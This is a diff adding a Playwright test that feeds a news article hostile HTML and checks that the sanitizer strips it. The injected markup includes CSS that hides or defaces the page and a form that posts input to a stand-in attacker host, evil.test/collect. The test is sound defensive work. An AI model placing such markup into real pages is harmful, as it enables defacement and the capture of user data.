@@ -22,3 +22,23 @@ test('an article with pictures opens, shows them, and a picture tap opens the pr
   await pictures.nth(1).click()
   await expect(page.getByText('2 / 3')).toBeVisible()
 })
+
+test('an article body with a style block and a form draws neither', async ({ page }) => {
+  await page.route(`**/api/news/GetNewsById/${PICTURE_ARTICLE}`, async (route) => {
+    const reply = await (await route.fetch()).json() as { data: { content: string } }
+    reply.data.content = '<style>#app { display: none } body { background: red }</style>'
+      + '<p data-mark="text">正文第一段</p>'
+      + '<form action="https://evil.test/collect" method="post" data-mark="form"><input name="q" value="x"><button>提交</button></form>'
+      + '<svg><style>* { visibility: hidden }</style></svg>'
+    await route.fulfill({ json: reply })
+  })
+  await page.goto(`${demoUrl()}/#/pages/infonews/infonews?id=${PICTURE_ARTICLE}`)
+  const body = article(page).getByTestId('article-body')
+  await expect(body.locator('[data-mark="text"]')).toHaveText('正文第一段', { timeout: 10000 })
+  await expect(body.locator('style, form, input, button')).toHaveCount(0)
+  await expect(body).toContainText('提交')
+  const styles = await page.evaluate(() => Array.from(document.querySelectorAll('style')).map(s => s.textContent ?? ''))
+  expect(styles.filter(css => css.includes('display: none') || css.includes('visibility: hidden'))).toEqual([])
+  await expect(article(page).getByTestId('article-title')).toBeVisible()
+  expect(await page.evaluate(() => getComputedStyle(document.body).backgroundColor)).not.toBe('rgb(255, 0, 0)')
+})
